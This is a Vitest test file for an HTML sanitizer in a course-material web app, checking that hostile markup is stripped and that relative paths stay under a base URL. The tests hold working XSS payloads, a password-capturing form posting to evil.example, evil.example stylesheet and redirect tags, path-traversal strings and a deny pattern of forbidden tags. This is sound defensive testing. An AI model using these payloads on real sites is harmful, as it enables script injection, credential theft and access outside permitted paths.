import { describe, expect, it } from 'vitest'
import { TABLE_BOX, filterStyle, joinToBase, sanitizeHtml, sanitizeHtmlText } from '@/platform/html/sanitize'

/**
 * The base has a path of its own, so `/a.png` must become `/t/sb1/a.png` under this host; ordinary
 * URL resolution would drop `/t/sb1`.
 */
const BASE = 'http://127.0.0.1:4000/t/sb1'

/**
 * The check works by permission: an element missing from this list fails even if it has no
 * attributes.
 */
const ALLOWED = new Set(
  'a abbr b blockquote br caption center cite code col colgroup dd del div dl dt em figcaption figure font h1 h2 h3 h4 h5 h6 hr i img ins kbd li mark ol p picture pre q s small source span strike strong sub sup table tbody td tfoot th thead tr u ul video audio track'.split(
    ' ',
  ),
)

/** Everything that may never survive, checked over every element of the output. */
function expectHarmless(html: string): void {
  const frag = sanitizeHtml(html, BASE)
  for (const el of Array.from(frag.querySelectorAll('*'))) {
    expect(ALLOWED.has(el.localName), `tag <${el.localName}> in ${html}`).toBe(true)
    for (const attr of Array.from(el.attributes)) {
      expect(attr.name.startsWith('on'), `${attr.name} in ${html}`).toBe(false)
      // The list is the value under test and the attribute name is what it must not contain, which
      // reads the reverse of the usual order. Content with its own `class` or `id` could pick up
      // the app's styles or clash with its elements.
      expect(['class', 'id', 'name', 'form', 'formaction', 'action', 'xlink:href'], attr.name).not.toContain(
        attr.name,
      )
      if (['href', 'src', 'srcset', 'poster'].includes(attr.name)) {
        expect(attr.value, `${attr.name} in ${html}`).not.toMatch(/^\s*(javascript|vbscript|data:text)/i)
        // Catches a script address that was mistaken for a relative path and joined to the base,
        // which the previous pattern would miss because the value then starts with `http`.
        expect(attr.value).not.toMatch(/^http:\/\/127\.0\.0\.1:4000\/t\/sb1\/.*javascript:/i)
      }
      // Backslashes are refused as well because CSS escapes can spell a forbidden word: `u\72l(`
      // means `url(`.
      if (attr.name === 'style') expect(attr.value).not.toMatch(/position|url\(|expression|z-index|\\/i)
    }
  }
  // The text form is checked too, since `querySelectorAll` does not enter the content of a
  // `<template>`, while serialized HTML includes it.
  const text = sanitizeHtmlText(html, BASE)
  expect(text).not.toMatch(/<script|<style|<form|<input|<svg|<iframe|<object|<embed|<math|<base|<meta|<link/i)
  // Applies to visible text as well, so removing a script tag but leaving its code behind as text
  // fails.
  expect(text).not.toMatch(/alert\(/)
}

describe('sanitizeHtml: hostile input', () => {
  // Several samples depend on parsing rather than on plain text. For instance, `&#x09;` becomes a
  // tab inside the address, and browsers drop tabs when they read a URL, so a simple search for
  // `javascript:` in the source would not find it.
  const corpus = [
    '<script>alert(1)</script><p>text</p>',
    '<img src=x onerror=alert(1)>',
    '<p onclick="alert(1)">tap</p>',
    '<a href="javascript:alert(1)">link</a>',
    '<a href="  JaVaScRiPt:alert(1)">link</a>',
    '<a href="java&#x09;script:alert(1)">link</a>',
    '<a href="vbscript:msgbox(1)">x</a>',
    '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    '<svg><script>alert(1)</script></svg>',
    '<svg onload=alert(1)><circle r=5 /></svg>',
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<p>intro</p><style>body{display:none}</style>',
    '<style>@import "http://evil.example/x.css";</style>',
    '<form action="http://evil.example/steal"><input name=password type=password><button>登录</button></form>',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">cover</div>',
    '<div style="position : FIXED">cover</div>',
    '<div style="background:url(javascript:alert(1))">x</div>',
    '<div style="width: expression(alert(1))">x</div>',
    '<div style="background-image: u\\72l(http://evil.example/)">x</div>',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<object data="x.swf"></object><embed src="x.swf">',
    '<base href="http://evil.example/"><meta http-equiv="refresh" content="0;url=http://evil.example">',
    '<link rel=stylesheet href="http://evil.example/x.css">',
    '<div class="van-overlay" id="app">x</div>',
    '<video src=x onerror=alert(1) autoplay></video>',
    '<img src="x" srcset="javascript:alert(1) 1x">',
    '<details open ontoggle=alert(1)>x</details>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<template><img src=x onerror=alert(1)></template>',
    '<a href="#" onmouseover="alert(1)">x</a>',
    '<textarea><img src=x onerror=alert(1)></textarea>',
  ]
  it.each(corpus)('%s', (html) => expectHarmless(html))

  it('drops a trailing style and a form with the content of the style', () => {
    const out = sanitizeHtmlText('<p>课件</p><form><input value="x"></form><style>p{color:red}</style>', BASE)
    expect(out).toBe('<p>课件</p>')
  })

  it('keeps the text of a dropped fixed block but not its position', () => {
    // The element and its other declarations stay; only `position` goes, so
    // `position:fixed;color:red` comes back as `color: red`.
    expect(sanitizeHtmlText('<div style="position:fixed;color:red">看这里</div>', BASE)).toBe(
      '<div style="color: red">看这里</div>',
    )
  })
})

describe('sanitizeHtml: course material', () => {
  it('keeps tables, their spans and harmless inline styles', () => {
    const out = sanitizeHtmlText(
      '<table border="1"><tr><th colspan="2" style="text-align:center;font-weight:bold">标题</th></tr><tr><td>a</td><td rowspan="2">b</td></tr></table>',
      BASE,
    )
    // Kept styles are written out anew, with a space after each colon and semicolon, so the
    // expected text differs from the input in spacing.
    expect(out).toContain('<th colspan="2" style="text-align: center; font-weight: bold">标题</th>')
    expect(out).toContain('<td rowspan="2">b</td>')
  })

  it.each([
    ['/admin/sys-file/a.png', `${BASE}/admin/sys-file/a.png`],
    ['admin/sys-file/a.png', `${BASE}/admin/sys-file/a.png`],
    ['./img/a.png', `${BASE}/img/a.png`],
    ['https://cdn.example.com/a.png', 'https://cdn.example.com/a.png'],
    ['data:image/png;base64,iVBORw0KGgo=', 'data:image/png;base64,iVBORw0KGgo='],
  ])('picture %s is drawn from %s', (src, want) => {
    const img = sanitizeHtml(`<img src="${src}">`, BASE).querySelector('img')
    // Reads the attribute rather than `img.src`, because the property would return an address
    // already resolved by the DOM.
    expect(img?.getAttribute('src')).toBe(want)
  })

  it('joins srcset candidates, posters and video sources, with the base ending in "/"', () => {
    // The base ends in a slash here, and joining `/a.png` to it must not produce a double slash.
    const frag = sanitizeHtml(
      '<img srcset="/a.png 1x, b.png 2x"><video poster="/p.jpg"><source src="v.mp4" type="video/mp4"></video>',
      `${BASE}/`,
    )
    // Each candidate is joined separately and keeps its density: `b.png 2x` gets the base in front
    // and still ends in `2x`.
    expect(frag.querySelector('img')?.getAttribute('srcset')).toBe(`${BASE}/a.png 1x, ${BASE}/b.png 2x`)
    expect(frag.querySelector('video')?.getAttribute('poster')).toBe(`${BASE}/p.jpg`)
    // The input has no `controls`, so the sanitizer has to add it.
    expect(frag.querySelector('video')?.hasAttribute('controls')).toBe(true)
    expect(frag.querySelector('source')?.getAttribute('src')).toBe(`${BASE}/v.mp4`)
  })

  it('opens links outside the app window and leaves fragment links inert', () => {
    const frag = sanitizeHtml('<a href="/doc/rule.pdf">规则</a><a href="#top">顶部</a>', BASE)
    const [doc, top] = Array.from(frag.querySelectorAll('a'))
    expect(doc.getAttribute('href')).toBe(`${BASE}/doc/rule.pdf`)
    expect(doc.getAttribute('target')).toBe('_blank')
    expect(doc.getAttribute('rel')).toBe('noopener noreferrer')
    // Without `href` the anchor is no longer a link, so a tap does not navigate, but its text
    // remains.
    expect(top.hasAttribute('href')).toBe(false)
    expect(top.textContent).toBe('顶部')
  })

  it('puts each outer table in a box of its own, nested tables staying in their cell', () => {
    const frag = sanitizeHtml('<p>a</p><table width="100%"><tr><td><table><tr><td>x</td></tr></table></td></tr></table>', BASE)
    const boxes = Array.from(frag.querySelectorAll(`.${TABLE_BOX}`))
    expect(boxes).toHaveLength(1)
    expect(boxes[0]!.firstElementChild?.getAttribute('width')).toBe('100%')
    expect(frag.querySelector('td table')).not.toBeNull()
  })

  it('keeps no class of the course, so no box is the course’s own', () => {
    expect(sanitizeHtml(`<div class="${TABLE_BOX}">x</div>`, BASE).querySelector(`.${TABLE_BOX}`)).toBeNull()
  })

  it('takes a missing text as empty', () => {
    expect(sanitizeHtmlText(undefined as unknown as string, BASE)).toBe('')
  })
})

describe('joinToBase and filterStyle', () => {
  // An address starting with `//` names a host, so it is left alone despite its leading slash. An
  // empty path stays empty instead of turning into the base.
  it.each([
    ['/admin/x', `${BASE}/admin/x`],
    ['//evil.example/x', '//evil.example/x'],
    ['mailto:a@b.c', 'mailto:a@b.c'],
    ['', ''],
  ])('%s -> %s', (path, want) => expect(joinToBase(BASE, path)).toBe(want))

  it.each([
    ['../../admin/user', `${BASE}/admin/user`],
    ['a/../../../admin/user', `${BASE}/admin/user`],
    ['/img/../../x.png', `${BASE}/x.png`],
    ['img/./a/../b.png?v=1/../2#x', `${BASE}/img/b.png?v=1/../2#x`],
    ['%2e%2e/%2E%2e/admin', `${BASE}/admin`],
    ['.%2e/x', `${BASE}/x`],
    ['..\\..\\admin\\user', `${BASE}/admin/user`],
    ['..%2F..%2fadmin%5Cuser', `${BASE}/admin/user`],
    ['docs/', `${BASE}/docs/`],
  ])('%s stays under the base: %s', (path, want) => {
    const joined = joinToBase(BASE, path)
    expect(joined).toBe(want)
    // as the browser reads it, too
    expect(new URL(joined).pathname.startsWith('/t/sb1/')).toBe(true)
  })

  it.each([
    ['margin-top:-2000px; color:red', 'color: red'],
    ['margin: 0 -10px', ''],
    ['margin-left: calc(0px - 50vw)', ''],
    ['margin:0 auto; padding:4px', 'margin: 0 auto; padding: 4px'],
    ['margin-bottom: 1.5em', 'margin-bottom: 1.5em'],
  ])('margins: %s -> %s', (style, want) => expect(filterStyle(style)).toBe(want))

  // A declaration is dropped whole, so a background with `url()` leaves nothing. A comment in
  // front of `z-index` does not hide it, and property names come out in lower case.
  it.each([
    ['color:red; position:absolute; top:0', 'color: red'],
    ['COLOR: #333;margin-left:2em', 'color: #333; margin-left: 2em'],
    ['background: url(x.png)', ''],
    ['font-size:16px;/* */z-index:3', 'font-size: 16px'],
  ])('%s -> %s', (style, want) => expect(filterStyle(style)).toBe(want))
})
